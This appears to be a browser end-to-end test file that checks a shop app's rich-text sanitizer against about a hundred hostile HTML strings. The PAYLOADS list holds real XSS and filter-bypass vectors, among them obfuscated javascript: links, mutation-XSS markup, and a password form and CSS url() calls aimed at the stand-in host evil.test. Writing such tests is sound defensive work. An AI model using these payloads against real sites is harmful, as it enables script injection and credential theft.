// Hostile backend HTML in Chromium: every payload is shown on a content page as the backend would
// send it, then the page is tapped. Nothing may run, leave the app, fetch from another host, or
// leave a form, frame or style sheet behind.
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import type { Browser, Page } from 'playwright-core'
import { appNavigate, launchBrowser, openPhone, startStack, type Phone, type Stack } from './harness'

/**
 * Feeds a list of HTML strings, one at a time, to the app's content page by answering its content
 * request in the test itself. `show(n)` opens the page whose number selects the string, the loop
 * taps what is shown, and `violations` inspects the resulting elements. Script runs and dialogs
 * are counted outside the page and reset after each string, while requests to the other host pile
 * up until the end. Both tests share one page, and the second uses the number just past the list
 * to show the shop's own links.
 */
const EVIL = 'evil.test'
/**
 * The call each script payload tries to make. It stays short and free of quotes and spaces so that
 * it also fits into unquoted attributes.
 */
const R = '__ran()'
/**
 * The same call from a document nested in the page, aimed at the counter of the window around it.
 */
const PR = 'parent.__ran()'
const b64 = (html: string) => Buffer.from(html).toString('base64')

const PAYLOADS: string[] = [
  // script and event handlers
  `<script>${R}</script>`,
  `<img src=x onerror=${R}>`,
  `<img/src=x/onerror=${R}>`,
  `<img src=x oNeRrOr=${R}>`,
  `<img src="x" onerror="${R}"//`,
  `<img src=x:y onerror=eval(atob('${b64(R)}'))>`,
  `<body onload=${R}>`,
  `<div onclick=${R}>点我</div>`,
  `<a href=# onclick=${R}>点我</a>`,
  `<div onmouseover=${R} style="position:fixed;inset:0">覆盖</div>`,
  `<details open ontoggle=${R}>x</details>`,
  `<video><source onerror=${R}></video>`,
  `<audio src=x onerror=${R}></audio>`,
  `<marquee onstart=${R}>x</marquee>`,
  `<img srcset="x 1x" onerror=${R}>`,
  `<picture><source srcset=x onerror=${R}><img src=x></picture>`,
  `<input onfocus=${R} autofocus>`,
  `<textarea onfocus=${R} autofocus></textarea>`,
  `<select onfocus=${R} autofocus><option>1</option></select>`,
  `<keygen autofocus onfocus=${R}>`,
  `<div tabindex=1 onfocus=${R} autofocus>x</div>`,
  // javascript:, data: and vbscript: in every attribute that takes an address
  `<a href="javascript:${R}">链接</a>`,
  `<a href="JaVaScRiPt:${R}">链接</a>`,
  `<a href="&#106;avascript:${R}">链接</a>`,
  `<a href="java&#x09;script:${R}">链接</a>`,
  `<a href="jav&#x0A;ascript:${R}">链接</a>`,
  `<a href=" javascript:${R}">链接</a>`,
  `<a href="\u0001javascript:${R}">链接</a>`,
  `<a href="javascript&colon;${R}">链接</a>`,
  `<a href="vbscript:${R}">链接</a>`,
  `<a href="data:text/html,<script>${R}</script>">链接</a>`,
  `<a href="data:text/html;base64,${b64(`<script>${R}</script>`)}">链接</a>`,
  `<map name=m><area shape=rect coords=0,0,300,300 href="javascript:${R}"></map><img usemap=#m src=x>`,
  `<img src="javascript:${R}">`,
  `<img lowsrc="javascript:${R}">`,
  `<video poster="javascript:${R}"></video>`,
  `<table background="javascript:${R}"><tr><td>x</td></tr></table>`,
  `<blockquote cite="javascript:${R}">x</blockquote>`,
  `<img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='${R}'/>">`,
  `<a href="data:text/html;charset=utf-8,%3Cscript%3E${R}%3C/script%3E" target=_self>链接</a>`,
  // frames, plugins, srcdoc
  `<iframe src="javascript:${R}"></iframe>`,
  `<iframe srcdoc="<script>${PR}</script>"></iframe>`,
  `<object data="javascript:${R}"></object>`,
  `<object data="data:text/html,<script>${PR}</script>"></object>`,
  `<embed src="javascript:${R}">`,
  `<embed src="data:text/html,<script>${PR}</script>">`,
  `<frameset onload=${R}><frame src="javascript:${R}"></frameset>`,
  `<frame src="javascript:${R}">`,
  `<portal src="javascript:${R}"></portal>`,
  `<svg><foreignObject><iframe srcdoc="<script>${PR}</script>"></iframe></foreignObject></svg>`,
  // SVG and MathML
  `<svg onload=${R}>`,
  `<svg><script>${R}</script></svg>`,
  `<svg><a xlink:href="javascript:${R}"><text x=10 y=20>x</text></a></svg>`,
  `<svg><animate onbegin=${R} attributeName=x dur=1s></animate></svg>`,
  `<svg><set attributeName=onload to=${R}></set></svg>`,
  `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='${R}'/></svg>#x"></use></svg>`,
  `<svg><style><img src=x onerror=${R}></style></svg>`,
  `<math><mi xlink:href="javascript:${R}">x</mi></math>`,
  `<math href="javascript:${R}">x</math>`,
  // mutation XSS: markup that changes meaning when it is parsed a second time
  `<math><mtext><table><mglyph><style><img src=x onerror=${R}>`,
  `<svg></p><style><a id="</style><img src=1 onerror=${R}>">`,
  `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${R}>`,
  `<noscript><p title="</noscript><img src=x onerror=${R}>"></noscript>`,
  `<xmp><p title="</xmp><img src=x onerror=${R}>"></xmp>`,
  `<noembed><img title="</noembed><img src onerror=${R}>"></noembed>`,
  `<noframes><img title="</noframes><img src onerror=${R}>"></noframes>`,
  `<title><img title="</title><img src onerror=${R}>"></title>`,
  `<textarea><img title="</textarea><img src onerror=${R}>"></textarea>`,
  `<iframe><img title="</iframe><img src onerror=${R}>"></iframe>`,
  `<option><style></option></select><img src=x onerror=${R}></style>`,
  `<template><img src=x onerror=${R}></template>`,
  `<div><template shadowrootmode=open><img src=x onerror=${R}></template></div>`,
  `<div data-x="<script>${R}</script>">x</div>`,
  // <base>, <meta refresh>, style sheets
  `<base href="javascript:${R}//"><a href="#x">链接</a>`,
  `<base href="http://${EVIL}/"><img src="pic.png">`,
  `<meta http-equiv="refresh" content="0;url=javascript:${R}">`,
  `<meta http-equiv="refresh" content="0;url=http://${EVIL}/">`,
  `<link rel=stylesheet href="http://${EVIL}/x.css">`,
  `<link rel=prefetch href="http://${EVIL}/x">`,
  // forms that could phish
  `<form action="http://${EVIL}/"><input type=password name=p placeholder=密码><input type=submit value=登录></form>`,
  `<form action="javascript:${R}"><button>提交</button></form>`,
  `<button formaction="javascript:${R}">提交</button>`,
  `<isindex action="javascript:${R}" type=image>`,
  `<form id=test><input name=attributes></form>`,
  `<fieldset><legend>x</legend><select><option>a</option></select></fieldset>`,
  // CSS
  `<style>@import 'http://${EVIL}/x.css';</style>`,
  `<style>body{background:url(http://${EVIL}/x.png)}</style>`,
  `<style>*{background:url(javascript:${R})}</style>`,
  `<div style="background-image:url(//${EVIL}/x.png)">x</div>`,
  `<div style="background:url('http://${EVIL}/x.png')">x</div>`,
  `<div style="background-image:u\\72l(//${EVIL}/x.png)">x</div>`,
  `<div style="background-image:/**/url(//${EVIL}/x.png)">x</div>`,
  `<div style="background-image:image-set('//${EVIL}/x.png' 1x)">x</div>`,
  `<div style="--a:url(//${EVIL}/x.png);background-image:var(--a)">x</div>`,
  `<ul style="list-style-image:url(http://${EVIL}/x.png)"><li>x</li></ul>`,
  `<div style="cursor:url(http://${EVIL}/c.cur),auto">x</div>`,
  `<div style="width:expression(${R})">x</div>`,
  `<div style="background:url(javascript:${R})">x</div>`,
  // links that leave, ping, or clobber
  `<a href="//${EVIL}/" target=_top>链接</a>`,
  `<a href="http://${EVIL}/" ping="http://${EVIL}/ping">链接</a>`,
  `<img src=x id=__ran name=__ran>`,
  `<a id=x href="javascript:${R}" style="display:block;position:fixed;inset:0">覆盖</a>`,
]

/**
 * Counterpart to the payloads: content that has to survive. The class names are the handles by
 * which the second test finds each piece, so they must be kept as well.
 */
const OWN_LINKS = [
  '<div class="own-bg" style="background-image:url(/static/images/logo.png);height:20px">店标</div>',
  `<p><a class="away" href="https://${EVIL}/promo">外部活动</a></p>`,
  '<p><a class="nowhere" href="/nonexistent">不存在</a></p>',
  '<p><a class="product" href="/product/1">看看商品</a></p>',
].join('')

/**
 * A selector list handed to `querySelectorAll`. An element named here counts as a violation even
 * if it does nothing.
 */
const FORBIDDEN = 'form, input, button, textarea, select, iframe, frame, object, embed, base, meta, link, style, script, svg, math'

let stack: Stack
let browser: Browser
let phone: Phone
let page: Page
/**
 * Lives in the test process, so a payload that makes the page navigate or reload cannot wipe the
 * count.
 */
let ran = 0
let dialogs = 0
/**
 * Not reset between payloads; it is checked once after the loop, so a late request is still
 * noticed.
 */
const offHost: string[] = []

beforeAll(async () => {
  stack = await startStack()
  browser = await launchBrowser()
  phone = await openPhone(browser, stack.baseUrl, '/home')
  page = phone.page
  await phone.context.exposeFunction('__hit', () => (ran += 1))
  // Init scripts take effect only on documents loaded afterwards. The phone already shows `/home`,
  // which is why the setup ends with a reload.
  await phone.context.addInitScript(() => {
    const w = window as unknown as Record<string, unknown>
    w.__ran = () => (w.__hit as () => void)()
    // The built-in dialogs are replaced by the counter, so a payload calling `alert` is counted as
    // having run instead of halting the page.
    w.alert = w.confirm = w.prompt = w.__ran
  })
  // Set on the context, so it also covers further tabs opened from the page. The address is noted
  // first and the request then aborted, so nothing reaches the network.
  await phone.context.route(`**://${EVIL}/**`, (route) => {
    offHost.push(route.request().url())
    return route.abort()
  })
  // Once a listener is attached, Playwright no longer dismisses dialogs by itself, and an open one
  // would block the page.
  page.on('dialog', (dialog) => {
    dialogs += 1
    void dialog.dismiss()
  })
  await page.route('**/api/WCACommon/GetSinglePage?no=*', (route) => {
    const no = new URL(route.request().url()).searchParams.get('no') ?? ''
    const match = /^x(\d+)$/.exec(no)
    // Requests for any other content number go on to the next handler or the backend.
    if (!match) return route.fallback()
    const n = Number(match[1])
    // x5 gives payload 5, and the number equal to the list's length gives the own links. The
    // leading paragraph means there is text to tap even when nothing of the payload is left.
    const content = n < PAYLOADS.length ? `<p>正文${n}</p>${PAYLOADS[n]}` : OWN_LINKS
    return route.fulfill({ json: { code: 200, message: '', data: { title: `payload ${n}`, content } } })
  })
  await page.reload()
})

afterAll(async () => {
  // The optional calls matter when the setup fails half way: whatever was started is still closed,
  // and the first error is not buried under another.
  await phone?.context.close()
  await browser?.close()
  await stack?.stop()
})

/** Shows content number n on the single page and waits until it stands. */
async function show(n: number): Promise<void> {
  // The title carries the number, so the poll cannot be satisfied by the page shown before.
  await appNavigate(page, `/aboutus/x${n}`)
  await expect.poll(() => page.locator('header.page-header .title').innerText()).toBe(`payload ${n}`)
}

/** What of the shown rich text breaks the rules: forbidden elements, handlers, script addresses, other-host CSS. */
function violations(): Promise<string[]> {
  // This function runs inside the browser and cannot see the constants of the test, so they are
  // passed in as an argument.
  return page.locator('.rich-text').evaluate(
    (root, { forbidden, evil }) => {
    const found: string[] = []
    for (const el of Array.from(root.querySelectorAll(forbidden))) found.push(`element ${el.localName}`)
    for (const el of Array.from(root.querySelectorAll('*'))) {
      for (const attr of Array.from(el.attributes)) {
        // Whitespace and control characters are dropped and case is levelled before comparing,
        // because browsers overlook tabs and line breaks in addresses: "Java\tScript:x" becomes
        // "javascript:x".
        const value = attr.value.replace(/[\s\u0000-\u001f]/g, '').toLowerCase()
        if (attr.name.startsWith('on')) found.push(`handler ${attr.name}`)
        // Covers text documents in `data:` addresses but not `data:image`, so embedded pictures
        // are not reported.
        if (/^(javascript|vbscript|data:text)/.test(value)) found.push(`address ${attr.name}=${attr.value}`)
        if (attr.name === 'style' && value.includes(evil)) found.push(`style ${attr.value}`)
        // Reported by name alone, whatever the value, even an empty one.
        if (['action', 'formaction', 'srcdoc', 'ping'].includes(attr.name)) found.push(`attribute ${attr.name}`)
      }
      // Links to the other host may stay, but only if they open a new tab and carry exactly this
      // `rel` text. `el.href` is the resolved address, so "//host/" is caught too.
      if (el instanceof HTMLAnchorElement && el.href.includes(evil) && (el.target !== '_blank' || el.rel !== 'noopener noreferrer'))
        found.push(`link ${el.href} target=${el.target} rel=${el.rel}`)
    }
    return found
  }, { forbidden: FORBIDDEN, evil: EVIL })
}

describe('rich text from the backend', () => {
  it(`runs none of ${PAYLOADS.length} hostile payloads and keeps none of the forbidden elements`, async () => {
    // Keeps the test from passing on a list that has been emptied or cut down.
    expect(PAYLOADS.length).toBeGreaterThanOrEqual(80)
    // Collected instead of thrown, so one run reports every payload that misbehaves.
    const failures: string[] = []
    for (let n = 0; n < PAYLOADS.length; n++) {
      let broken: string[]
      try {
        await show(n)
        // tap what a shopper would: the text, and each link that stays in the page
        await page.locator('.rich-text').click({ position: { x: 20, y: 10 }, timeout: 2000 })
        for (const link of await page.locator('.rich-text a:not([target="_blank"]), .rich-text area').all()) {
          // `force` clicks even covered links, and a link that has vanished or cannot be clicked
          // is no failure by itself; the checks below decide.
          await link.click({ timeout: 1000, force: true }).catch(() => undefined)
        }
        // Leaves a moment for handlers and navigations set off by the taps before the state is
        // read.
        await page.waitForTimeout(60)
        broken = await violations()
      } catch (error) {
        // A page that never shows its title, or a text that cannot be tapped, counts as a failure
        // too, with the first line of the error as the reason.
        broken = [String(error).split('\n')[0]]
      }
      const path = new URL(page.url()).pathname
      if (ran || dialogs || broken.length || path !== `/aboutus/x${n}`)
        failures.push(`#${n} ${PAYLOADS[n]} → ran ${ran}, dialogs ${dialogs}, at ${path}, ${broken.join('; ')}`)
      ran = 0
      dialogs = 0
      // A payload that led away must not spoil the next one, so the app is loaded afresh before
      // going on.
      if (path !== `/aboutus/x${n}`) await page.goto('/home')
    }
    expect(failures).toEqual([])
    // no payload made the page fetch anything from another host (pictures, style sheets, refreshes)
    expect(offHost).toEqual([])
  }, 180_000)

  it('keeps the shop\'s own pictures and links: app routes through the router, other hosts outside, broken ones ignored', async () => {
    // One past the last payload, which the route answers with the own links.
    await show(PAYLOADS.length)
    const text = page.locator('.rich-text')
    expect(await text.locator('div.own-bg').getAttribute('style')).toContain('/static/images/logo.png')
    expect(await text.locator('a.away').evaluate((a: HTMLAnchorElement) => [a.target, a.rel])).toEqual(['_blank', 'noopener noreferrer'])
    // A mark on the window that lasts through route changes but is lost when a new document loads.
    await page.evaluate(() => ((window as unknown as Record<string, unknown>).__samePage = true))

    await text.locator('a.nowhere').click()
    // The link is expected to do nothing, so there is no event to wait for; the short pause gives
    // a wrong navigation the chance to show.
    await page.waitForTimeout(200)
    expect(new URL(page.url()).pathname).toBe(`/aboutus/x${PAYLOADS.length}`)

    await text.locator('a.product').click()
    await page.waitForURL('**/product/1')
    // the router took it: the page was not loaded again
    expect(await page.evaluate(() => (window as unknown as Record<string, unknown>).__samePage)).toBe(true)
    // Going back has to reach the content page again, so the router's move left a normal history
    // entry.
    await page.goBack()
    await page.waitForURL(`**/aboutus/x${PAYLOADS.length}`)
  })
})
